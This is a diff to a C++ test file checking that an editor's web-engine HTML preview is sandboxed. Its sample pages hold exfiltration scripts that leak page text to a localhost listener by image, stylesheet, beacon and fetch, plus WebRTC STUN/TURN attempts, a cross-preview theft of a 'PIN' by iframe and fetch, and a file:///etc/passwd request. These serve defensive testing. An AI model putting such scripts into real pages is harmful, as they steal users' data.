@@ -1,8 +1,10 @@
 // The preview page on the real web engine, linked into a program of its own, on a virtual X display
 // with OpenGL in software as a desktop draws it: the page beside its document in one window, where
 // the editor loses the focus while the engine joins the window; a page's close() only shows the alert, F5 and
-// the context menu do nothing; a page reads no local file, sends no data of its own to another host
-// and no packet from a peer connection; and a script that keeps raising alerts is silenced.
+// the context menu do nothing; a page reads no local file and no other previewed document, sends no
+// data of its own to another host and nothing from a peer connection; its scripts run as written; and
+// a script that keeps raising alerts is silenced.
+#include "tests/mainwindow/MainWindowFixture.h"
 #include "tests/support/EventPump.h"
 #include "tests/support/LeakCheck.h"
 #include "tests/support/ModalAnswerer.h"
@@ -15,10 +17,13 @@
 #include "tools/PreviewSource.h"
 #include "tools/PreviewWebEngine.h"
 #include "mainwindow/TBXMorvaPreviewPanel.h"
+#include "mainwindow/TabSets.h"
 
 #include <QApplication>
 #include <QBoxLayout>
+#include <QCheckBox>
 #include <QContextMenuEvent>
+#include <QCursor>
 #include <QDir>
 #include <QElapsedTimer>
 #include <QFile>
@@ -33,6 +38,9 @@
 #include <QWebEngineView>
 #include <gtest/gtest.h>
 
+#include <memory>
+#include <optional>
+
 #include <unistd.h>
 
 namespace {
@@ -46,17 +54,22 @@ public:
     TListeningHost() {
         Ready = Server.listen(QHostAddress::LocalHost);
         QObject::connect(&Server, &QTcpServer::newConnection, [this] {
-            while (QTcpSocket* Peer = Server.nextPendingConnection())
+            while (QTcpSocket* Peer = Server.nextPendingConnection()) {
+                ++Connections;
                 QObject::connect(Peer, &QTcpSocket::readyRead, [this, Peer] {
                     Requests << QString::fromLatin1(Peer->readLine()).trimmed();
                     Peer->write("HTTP/1.0 404 Not Found\r\nContent-Length: 0\r\n\r\n");
                     Peer->disconnectFromHost();
                 });
+            }
         });
     }
     QByteArray Address() const { return "http://127.0.0.1:" + QByteArray::number(Server.serverPort()); }
 
+    quint16 Port() const { return Server.serverPort(); }
+
     bool Ready = false;
+    int Connections = 0;
     QStringList Requests;
 
 private:
@@ -186,24 +199,44 @@ TEST_F(PreviewEngineTest, APageSendsNoScriptOrDataOfItsOwnToAnotherHost) {
     TListeningHost Host;
     ASSERT_TRUE(Host.Ready);
     const QByteArray Address = Host.Address();
-    // The markup's picture may come; the script, the data request and every address a script makes
-    // up with the page's text in it never go out, as a picture, a style sheet or otherwise.
-    Preview("<html><head><script src=\"" + Address + "/x.js\"></script></head><body><p id=s>secret</p>"
-            "<img src=\"" + Address + "/p.png\">"
+    // The markup's picture may come once the user allows other hosts; the script, the data request,
+    // every address a script makes up with the page's text in it, and every address the page lists
+    // where nothing loads it (a comment, a template, a script, another attribute), which a script
+    // could pick among to spell out data, never go out, as a picture, a style sheet or otherwise.
+    QByteArray Listed;
+    for (const char* Name : {"c0", "c1"})
+        Listed += "<!-- <img src=\"" + Address + "/" + Name + "\"> -->";
+    Listed += "<template><img src=\"" + Address + "/t0\"></template><p data-u=\"" + Address + "/a0\">" +
+              "<script>var unused='<img src=\"" + Address + "/s0\">';</script>";
+    Editor->Lines()->SetText(("<html><head><script src=\"" + Address + "/x.js\"></script></head><body><p id=s>secret</p>"
+            "<img src=\"" + Address + "/p.png\">" + Listed +
             "<script>var d=document.getElementById('s').textContent;"
             "new Image().src='" + Address + "/i?'+d;"
+            "['c1','t0','a0','s0'].forEach(function(n){new Image().src='" + Address + "/'+n;});"
             "var l=document.createElement('link');l.rel='stylesheet';l.href='" + Address + "/c?'+d;"
             "document.head.appendChild(l);"
             "navigator.sendBeacon('" + Address + "/b',d);"
             "fetch('" + Address + "/data?'+d).then(function(){document.title='done:sent';},"
             "function(){document.title='done:refused';});</script>"
-            "</body></html>");
+            "</body></html>").toStdString());
+    Refresh();
+    EXPECT_EQ(AwaitAnswer(), QStringLiteral("refused"));
+    PumpFor(1500);
+    const int Before = Finished;
+    EXPECT_EQ(Host.Connections, 0) << "nothing goes out until the user allows it: " << Host.Requests.join(u',').toStdString();
+    Page->RemoteLoadBox->click(); // reloads
+    ASSERT_TRUE(PumpUntil([&] { return Finished > Before; }, kEngineWaitMs));
     EXPECT_EQ(AwaitAnswer(), QStringLiteral("refused"));
     PumpUntil([&] { return Host.Requests.contains(QStringLiteral("GET /p.png HTTP/1.1")); }, 5000);
     PumpFor(1000);
     EXPECT_TRUE(Host.Requests.contains(QStringLiteral("GET /p.png HTTP/1.1"))) << Host.Requests.join(u',').toStdString();
     for (const QString& Request : Host.Requests)
         EXPECT_TRUE(Request.contains(QStringLiteral("/p.png"))) << Request.toStdString();
+}
+
+TEST_F(PreviewEngineTest, AScriptHoldingALessThanSignRuns) {
+    Preview("<html><body><script>var k=3,s='a<b>c';if(k<=4&&s.length==5){document.title='done:ran';}</script></body></html>");
+    EXPECT_EQ(AwaitAnswer(), QStringLiteral("ran"));
 }
 
 TEST_F(PreviewEngineTest, APageReadsNoLocalFileAndShowsThePicturesOfItsFolder) {
@@ -237,7 +270,9 @@ TEST_F(PreviewEngineTest, APageReadsNoLocalFileAndShowsThePicturesOfItsFolder) {
     EXPECT_EQ(AwaitAnswer(), QStringLiteral("no,no,no,no,no,no,4,4,0"));
 }
 
-TEST_F(PreviewEngineTest, APeerConnectionSendsNoPacket) {
+TEST_F(PreviewEngineTest, APeerConnectionSendsNothingWhicheverFrameMakesIt) {
+    TListeningHost Relay; // a relay over TCP
+    ASSERT_TRUE(Relay.Ready);
     QUdpSocket Stun;
     ASSERT_TRUE(Stun.bind(QHostAddress::LocalHost, 0));
     int Packets = 0;
@@ -248,19 +283,24 @@ TEST_F(PreviewEngineTest, APeerConnectionSendsNoPacket) {
         }
     });
     const QByteArray Server = "127.0.0.1:" + QByteArray::number(Stun.localPort());
+    const QByteArray TcpServer = "127.0.0.1:" + QByteArray::number(Relay.Port());
     // The page's document has no peer connection; frames it makes without a request still do, and
-    // try too.
+    // try too, over UDP and over TCP.
     const QByteArray Connect = "function connect(w){try{var c=new w.RTCPeerConnection({iceServers:[{urls:'stun:" + Server +
-                               "'},{urls:'turn:" + Server + "',username:'u',credential:'c'}]});"
+                               "'},{urls:'turn:" + Server + "',username:'u',credential:'c'},"
+                               "{urls:'turn:" + TcpServer + "?transport=tcp',username:'u',credential:'c'}]});"
                                "c.createDataChannel('d');c.createOffer().then(function(o){c.setLocalDescription(o);});"
                                "return 'made';}catch(e){return 'none';}}";
     Preview("<html><body><iframe id=s srcdoc=\"<p>s</p>\"></iframe><script>" + Connect +
             "window.onload=function(){var f=document.createElement('iframe');document.body.appendChild(f);"
             "document.title='done:'+[connect(window),connect(f.contentWindow),"
             "connect(document.getElementById('s').contentWindow)].join(',');};</script></body></html>");
-    EXPECT_TRUE(AwaitAnswer().startsWith(QStringLiteral("none,")));
+    // A frame that the page made itself has one.
+    const QString Made = AwaitAnswer();
+    EXPECT_TRUE(Made.startsWith(QStringLiteral("none,")) && Made.contains(QStringLiteral("made"))) << Made.toStdString();
     PumpFor(3000);
     EXPECT_EQ(Packets, 0);
+    EXPECT_EQ(Relay.Connections, 0);
 }
 
 TEST_F(PreviewEngineTest, AScriptRaisingAlertsWithoutEndIsSilencedAndItsPageCloses) {
@@ -279,9 +319,89 @@ TEST_F(PreviewEngineTest, AScriptRaisingAlertsWithoutEndIsSilencedAndItsPageClos
     EXPECT_TRUE(Window.isVisible());
 }
 
+// The main window with its two tab sets, each with a preview page on the engine, and its hint router
+// watching every event, the engine's own included.
+class PreviewInTheWindow : public MainWindowTest {
+protected:
+    void SetUp() override {
+        MainWindowTest::SetUp();
+        InitializeEngine();
+        InstallPreviewEngine([](QString&) { return &kWebPreviewEngine; });
+    }
+
+    TMorvaEditorSP* Open(const char* Name, const QByteArray& Text) {
+        TMorvaEditorSP* Editor = Form->NewEditor(WriteTestFile(Dir, Name, Text));
+        EXPECT_TRUE(PumpUntil([&] { return Editor && !Editor->FLoading; }));
+        return Editor;
+    }
+};
+
+TEST_F(PreviewInTheWindow, ThePreviewsOfTwoTabSetsReadNothingOfEachOther) {
+    TListeningHost Host;
+    ASSERT_TRUE(Host.Ready);
+    MakeForm();
+    ShowAndSettle(*Form);
+    TMorvaEditorSP* Attacker = Open("attacker.html", "<p>attacker</p>");
+    TMorvaEditorSP* Private = Open("private.html", "<html><body><p>PIN=4711 salary=99000</p></body></html>");
+    ASSERT_TRUE(Attacker && Private);
+    Form->SeparateTabSets(true);
+    ASSERT_TRUE(Form->FTabSets->HasSecondTabSet());
+    const TTabItem Item = Form->FTabSets->GetEditorTabItem(Private);
+    ASSERT_TRUE(Item);
+    Item.TabSet->setCurrentIndex(Item.Index);
+    Private->setFocus();
+    ASSERT_TRUE(PumpUntil([&] { return Form->GetActiveEditor() == Private; }));
+    Form->FTabSets->TogglePreviewPage(); // both sets preview the private page
+    const auto Pages = Form->findChildren<TTBXMorvaPreviewPanel*>();
+    ASSERT_EQ(Pages.size(), 2);
+    const auto WebOf = [](TTBXMorvaPreviewPanel* Page) { return qobject_cast<TWebPreviewBrowser*>(Page->Browser()); };
+    ASSERT_TRUE(WebOf(Pages[0]) && WebOf(Pages[1]));
+    // Whether the page comes to show the text.
+    const auto Shows = [&](TTBXMorvaPreviewPanel* Page, const char* Text) {
+        QElapsedTimer Waited;
+        Waited.start();
+        for (; Waited.elapsed() < kEngineWaitMs; PumpFor(100)) {
+            const auto Shown = std::make_shared<std::optional<QString>>(); // outlives a late answer
+            WebOf(Page)->WebPage()->toPlainText([Shown](const QString& Answer) { *Shown = Answer; });
+            PumpUntil([&] { return Shown->has_value(); }, 2000);
+            if (Shown->value_or(QString()).contains(QLatin1String(Text)))
+                return true;
+        }
+        return false;
+    };
+    ASSERT_TRUE(Shows(Pages[0], "PIN=4711") && Shows(Pages[1], "PIN=4711"));
+
+    // The first set's preview turns to the attacker's page, whose script knows the other preview's
+    // address and tries it in a frame and by fetch, and would send what it read to the listener.
+    TTBXMorvaPreviewPanel* Left = Form->FTabSets->GetPanelTabItem(Pages[0]).TabSet == Form->FFirstTab ? Pages[0] : Pages[1];
+    TTBXMorvaPreviewPanel* Right = Left == Pages[0] ? Pages[1] : Pages[0];
+    const QByteArray Target = WebOf(Right)->WebPage()->url().toEncoded();
+    Attacker->Lines()->SetText(("<html><body><iframe id=f src=\"" + Target + "\"></iframe><script>"
+            "function framed(){try{var d=document.getElementById('f').contentDocument;"
+            "return d&&d.body?d.body.textContent:'';}catch(e){return '';}}"
+            "window.onload=function(){fetch('" + Target + "').then(function(r){return r.text();},function(){return '';})"
+            ".then(function(t){var f=framed();new Image().src='" + Host.Address() + "/?'+encodeURIComponent(t+f);"
+            "document.title='done:'+(t.indexOf('PIN')>=0?'read':'no')+','+(f.indexOf('PIN')>=0?'read':'no');});};"
+            "</script></body></html>").toStdString());
+    Left->SetDocumentList({Private, Attacker});
+    Left->DocumentListBox->activated(1);
+    TWebPreviewPage* Page = WebOf(Left)->WebPage();
+    ASSERT_TRUE(PumpUntil([&] { return Page->title().startsWith(QStringLiteral("done:")); }, kEngineWaitMs));
+    EXPECT_EQ(Page->title(), QStringLiteral("done:no,no"));
+    // The mouse goes over the page, as the user reads it: the engine delivers it as hover events.
+    QWidget* View = WebOf(Left)->View();
+    for (int Step = 0; Step < 20; ++Step) {
+        QCursor::setPos(View->mapToGlobal(QPoint(10 + Step * 15, 10 + Step * 10)));
+        PumpFor(50);
+    }
+    PumpFor(500);
+    EXPECT_EQ(Host.Connections, 0) << Host.Requests.join(u',').toStdString();
+    EXPECT_TRUE(Shows(Right, "PIN=4711"));
+}
+
 TEST(PreviewRequests, OnlyShownThingsOfTheFolderAndTheMarkupsAddressesComeIn) {
-    const TPreviewReach Reach{QStringLiteral("/w/doc"),
-                              MarkupAddresses(QStringLiteral("<img src=\"http://h/p.png\"><link href='https://h/s.css'>"
+    const TPreviewReach Reach{QStringLiteral("s1"), QStringLiteral("/w/doc"),
+                              MarkupAddresses(QStringLiteral("<img src=\"http://h/p.png\"><link rel=stylesheet href='https://h/s.css'>"
                                                              "<video src=https://h/v.mp4></video>"
                                                              "<script>x='http://h/hidden.png'</script>"))};
     const struct {
@@ -309,7 +429,10 @@ TEST(PreviewRequests, OnlyShownThingsOfTheFolderAndTheMarkupsAddressesComeIn) {
         {"file:///w/doc/../x.png", QWebEngineUrlRequestInfo::ResourceTypeImage, false},
         {"file:///w/docs/a.png", QWebEngineUrlRequestInfo::ResourceTypeImage, false},
         {"file:///etc/passwd", QWebEngineUrlRequestInfo::ResourceTypeImage, false},
-        {"quillet-preview:/1", QWebEngineUrlRequestInfo::ResourceTypeMainFrame, true},
+        {"quillet-preview://s1/", QWebEngineUrlRequestInfo::ResourceTypeMainFrame, true},
+        {"quillet-preview://s1/", QWebEngineUrlRequestInfo::ResourceTypeSubFrame, true},
+        {"quillet-preview://s2/", QWebEngineUrlRequestInfo::ResourceTypeSubFrame, false},
+        {"quillet-preview://s2/", QWebEngineUrlRequestInfo::ResourceTypeXhr, false},
         {"data:text/plain,x", QWebEngineUrlRequestInfo::ResourceTypeXhr, true},
     };
     for (const auto& Case : Cases)
